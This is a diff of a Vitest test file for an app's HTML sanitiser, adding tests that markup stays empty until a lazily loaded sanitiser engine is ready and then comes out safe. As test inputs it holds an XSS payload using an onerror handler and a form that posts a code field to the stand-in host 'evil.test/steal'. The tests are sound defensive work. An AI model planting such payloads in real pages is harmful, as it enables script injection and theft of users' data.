@@ -1,9 +1,68 @@
 // @vitest-environment jsdom
 import DOMPurify from 'dompurify';
-import { describe, expect, it } from 'vitest';
+import { beforeAll, describe, expect, it, vi } from 'vitest';
+import { createApp, defineComponent, h, nextTick } from 'vue';
 import { FSFormat } from './fs-formatters';
-import { FORBIDDEN_ATTRIBUTES, FORBIDDEN_TAGS, MARKUP_CLASS, sanitizeHtml } from './sanitize-html';
+import { FORBIDDEN_ATTRIBUTES, FORBIDDEN_TAGS, MARKUP_CLASS, sanitizeHtml, whenMarkupReady } from './sanitize-html';
 import { sanitizeMarkup } from '@/velto-shared/velto/markup';
+
+/** The markup modules as a cold start has them: the engine not fetched yet. */
+async function coldStart() {
+  vi.resetModules();
+  const loader = await import('./sanitize-html');
+  const { FSFormat: format } = await import('./fs-formatters');
+  const { sanitizeMarkup: markup } = await import('@/velto-shared/velto/markup');
+  const { loadsRequestedDuring } = await import('./lazy-module');
+  return { ...loader, format, markup, loadsRequestedDuring };
+}
+
+const HOSTILE = '<img src="x" onerror="alert(1)"><b>Card</b>';
+
+describe('markup before the sanitiser is in', () => {
+  it('is never passed through: sanitising and markdown give nothing until the engine arrives, then the safe markup', async () => {
+    const cold = await coldStart();
+    const outputs = () => [cold.sanitizeHtml(HOSTILE), cold.markup(HOSTILE), cold.format.toHTML(HOSTILE), cold.format.mdHilight('**Lunch**')];
+    expect(cold.markupEngine.ready).toBe(false);
+    expect(outputs()).toEqual(['', '', '', '']);
+
+    await cold.whenMarkupReady();
+    const [sanitised, markup, markdown, lunch] = outputs();
+    for (const html of [sanitised, markup, markdown]) {
+      expect(html).toContain('<b>Card</b>');
+      expect(html).not.toContain('onerror');
+    }
+    expect(lunch).toContain('<strong>Lunch</strong>');
+  });
+
+  it('lets text without markup through at once, the same before and after', async () => {
+    const cold = await coldStart();
+    const plain = ['Lunch & dinner for 2 > 1', 'العربية', ''];
+    const before = plain.map(cold.sanitizeHtml);
+    expect(before).toEqual(plain);
+    expect(cold.awaitsMarkupEngine(plain)).toBe(false);
+    expect(cold.awaitsMarkupEngine([...plain, '<b>x</b>'])).toBe(true);
+    await cold.whenMarkupReady();
+    expect(plain.map(cold.sanitizeHtml)).toEqual(before);
+  });
+
+  it('records the engine as wanted by a render that asked for it, and renders that again once it is in', async () => {
+    const cold = await coldStart();
+    const Page = defineComponent({ render: () => h('div', { innerHTML: cold.format.toHTML(HOSTILE) }) });
+    const host = document.createElement('div');
+    const app = createApp(Page);
+    const [, requested] = cold.loadsRequestedDuring(() => app.mount(host));
+    expect(host.innerHTML).toBe('<div></div>');
+    expect(requested).not.toBeNull();
+
+    await requested;
+    await nextTick();
+    expect(host.querySelector(`.${cold.MARKUP_CLASS} b`)?.textContent).toBe('Card');
+    expect(host.querySelector('img')?.getAttribute('onerror') ?? null).toBeNull();
+    // with the engine in, a render asks for nothing
+    expect(cold.loadsRequestedDuring(() => cold.format.toHTML(HOSTILE))[1]).toBeNull();
+    app.unmount();
+  });
+});
 
 /** What is left of the markup once sanitised, parsed back. */
 function parsed(html: string): HTMLElement {
@@ -13,6 +72,8 @@ function parsed(html: string): HTMLElement {
 }
 
 describe('the app’s one sanitiser setting', () => {
+  beforeAll(whenMarkupReady);
+
   it.each([
     ['a form that posts elsewhere', '<form action="https://evil.test/steal" method="post"><input name="code"><button>Activate</button></form>'],
     ['a field planted in a prompt’s text', 'Your mobile <input autofocus id="fs-prompt-field-1">'],
